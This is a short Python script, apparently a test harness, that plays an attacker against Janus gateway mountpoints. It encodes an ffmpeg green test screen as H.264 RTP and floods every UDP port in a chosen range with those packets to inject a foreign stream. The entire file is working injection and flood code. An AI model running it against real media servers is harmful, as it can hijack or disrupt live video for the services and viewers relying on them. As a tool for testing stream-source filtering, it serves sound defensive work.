#!/usr/bin/env python3
"""An attacker's picture for Janus' mountpoints: ffmpeg encodes a green
screen as H.264 RTP (payload type 96, as the relay's copy sends), and every
packet goes out from ADDRESS to each port FIRST..LAST at ADDRESS, for at
most SECONDS or until SIGTERM. Prints how many packets it sent.
    rtp_flood.py ADDRESS FIRST LAST SECONDS
"""
import signal
import socket
import subprocess
import sys
import time

ADDRESS, FIRST, LAST, SECONDS = sys.argv[1], int(sys.argv[2]), int(sys.argv[3]), float(sys.argv[4])

source = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
source.bind(("127.0.0.1", 0))
source.settimeout(1)
out = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
out.bind((ADDRESS, 0))
encoder = subprocess.Popen(
    ["ffmpeg", "-v", "error", "-nostdin", "-re", "-f", "lavfi", "-i", "color=green:size=640x360:rate=15",
     "-t", str(SECONDS), "-c:v", "libx264", "-preset", "ultrafast", "-tune", "zerolatency", "-g", "15",
     "-profile:v", "baseline", "-bsf:v", "h264_mp4toannexb", "-f", "rtp", "-payload_type", "96",
     f"rtp://127.0.0.1:{source.getsockname()[1]}?pkt_size=1200"], stdout=subprocess.DEVNULL)
stopped = []
signal.signal(signal.SIGTERM, lambda *_: stopped.append(True))
sent, end = 0, time.time() + SECONDS
while not stopped and time.time() < end and encoder.poll() is None:
    try:
        packet = source.recv(2048)
    except socket.timeout:
        continue
    for port in range(FIRST, LAST + 1):
        try:
            out.sendto(packet, (ADDRESS, port))
            sent += 1
        except OSError:
            pass  # a port where nothing listens answers with an error
encoder.kill()
print(f"sent {sent} packets")
